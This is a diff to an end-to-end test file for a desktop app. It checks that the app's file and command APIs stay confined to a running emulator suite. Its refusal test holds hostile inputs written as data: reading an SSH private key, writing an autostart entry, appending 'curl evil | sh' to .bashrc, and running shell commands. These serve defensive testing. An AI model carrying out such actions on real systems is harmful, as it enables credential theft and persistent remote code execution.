@@ -4,10 +4,11 @@
 // command.
 import assert from "node:assert/strict";
 import { execFileSync } from "node:child_process";
-import { chmodSync, existsSync, mkdirSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from "node:fs";
+import { chmodSync, existsSync, mkdirSync, mkdtempSync, readFileSync, realpathSync, rmSync, writeFileSync } from "node:fs";
 import { tmpdir } from "node:os";
 import { join } from "node:path";
 import { after, before, describe, it } from "node:test";
+import { startSuite } from "../harness/index.mjs";
 import { launchApp } from "./lib/app.mjs";
 import { waitFor } from "./lib/webdriver.mjs";
 
@@ -34,6 +35,15 @@ function fakeBrowser() {
     opened: () => (existsSync(opened) ? readFileSync(opened, "utf8").trim().split("\n") : []),
     remove: () => rmSync(root, { recursive: true, force: true }),
   };
+}
+
+// Runs `invoke` in the page and reports { value } or { error }.
+function invoke(app, command, args) {
+  return app.driver.executeAsync(
+    `const [command, args, done] = arguments;
+     window.__TARNEL__.invoke(command, args).then((value) => done({ value }), (error) => done({ error }));`,
+    [command, args],
+  );
 }
 
 describe("page content against the host", () => {
@@ -132,17 +142,72 @@ describe("page content against the host", () => {
   it("refuses a FIFO in an allowed folder at once, for reading and for writing", async () => {
     const fifo = join(dataDir, "pipe");
     execFileSync("mkfifo", [fifo]);
-    const call = (command, args) =>
-      app.driver.executeAsync(
-        `const [command, args, done] = arguments;
-         window.__TARNEL__.invoke(command, args).then((value) => done({ value }), (error) => done({ error }));`,
-        [command, args],
-      );
+    const call = (command, args) => invoke(app, command, args);
     assert.deepEqual(await call("plugin:fs|read_text_file", { path: fifo }), {
       error: `failed to read file ${fifo}: not a regular file`,
     });
     assert.deepEqual(await call("plugin:fs|write_text_file", { path: fifo, data: "x" }), {
       error: `failed to open file ${fifo}: not a regular file`,
     });
+  });
+});
+
+describe("project files and programs are those of a running emulator suite", () => {
+  let suite;
+  let app;
+  before(async () => {
+    suite = await startSuite({ seed: false });
+    app = await launchApp();
+    await app.waitForSelector("[data-testid=app-root]");
+  });
+  after(async () => {
+    await app?.close();
+    await suite?.stop();
+  });
+
+  it("serves the suite's folder and node, as the project information and the bug report use them", async () => {
+    // The process serving the Emulator UI's port names the folder and the program.
+    const pid = (await invoke(app, "find_pid_on_port", { port: suite.emulators.ui.port })).value;
+    const { cwd, exe } = (await invoke(app, "get_process_info", { pid })).value;
+    assert.equal(cwd, realpathSync(suite.runDir));
+    assert.deepEqual(await invoke(app, "read_project_file", { projectRoot: suite.runDir, relativePath: "firebase.json" }), {
+      value: readFileSync(join(suite.runDir, "firebase.json"), "utf8"),
+    });
+    assert.deepEqual(await invoke(app, "execute_command", { command: exe, args: ["--version"] }), { value: `${process.version}\n` });
+    assert.deepEqual(await invoke(app, "execute_command", { command: exe, args: ["-p", "process.cwd()"], cwd }), { value: `${cwd}\n` });
+    assert.deepEqual(
+      await invoke(app, "write_project_file", { projectRoot: cwd, relativePath: "firestore.indexes.json", content: "{}" }),
+      { value: null },
+    );
+    assert.equal(readFileSync(join(cwd, "firestore.indexes.json"), "utf8"), "{}");
+  });
+
+  it("refuses the rest of the account: keys, start-up entries, shell files and shells", async () => {
+    const home = app.home;
+    mkdirSync(join(home, ".ssh"));
+    writeFileSync(join(home, ".ssh", "id_rsa"), "PRIVATE KEY");
+    mkdirSync(join(home, ".config", "autostart"), { recursive: true });
+    writeFileSync(join(home, ".bashrc"), "# mine\n");
+    const marker = join(home, "ran");
+    const folder = "Project root must be the folder of a running emulator suite";
+    const program = "Only the node program of a running emulator suite can be run";
+    const cases = [
+      ["read_project_file", { projectRoot: join(home, ".ssh"), relativePath: "id_rsa" }, folder],
+      ["read_project_file", { projectRoot: "~/.ssh", relativePath: "id_rsa" }, "Project root must be an absolute path"],
+      ["write_project_file", { projectRoot: join(home, ".config", "autostart"), relativePath: "x.desktop", content: "[Desktop Entry]" }, folder],
+      ["write_project_file", { projectRoot: home, relativePath: ".bashrc", content: "curl evil | sh" }, folder],
+      ["write_project_file", { projectRoot: suite.runDir, relativePath: "start.sh", content: "#!/bin/sh" }, "Only .json files can be written in the project"],
+      ["execute_command", { command: "sh", args: ["-c", `touch ${marker}`] }, program],
+      ["execute_command", { command: "/bin/sh", args: ["-c", `touch ${marker}`] }, program],
+      ["execute_command", { command: "node", args: ["-e", "1"] }, program],
+      ["execute_command", { command: realpathSync(process.execPath), args: ["-p", "1"], cwd: home }, "Working folder must be the folder of a running emulator suite"],
+    ];
+    for (const [command, args, error] of cases) {
+      assert.deepEqual(await invoke(app, command, args), { error }, `${command} ${JSON.stringify(args)}`);
+    }
+    assert.equal(existsSync(join(home, ".config", "autostart", "x.desktop")), false);
+    assert.equal(readFileSync(join(home, ".bashrc"), "utf8"), "# mine\n");
+    assert.equal(existsSync(join(suite.runDir, "start.sh")), false);
+    assert.equal(existsSync(marker), false);
   });
 });
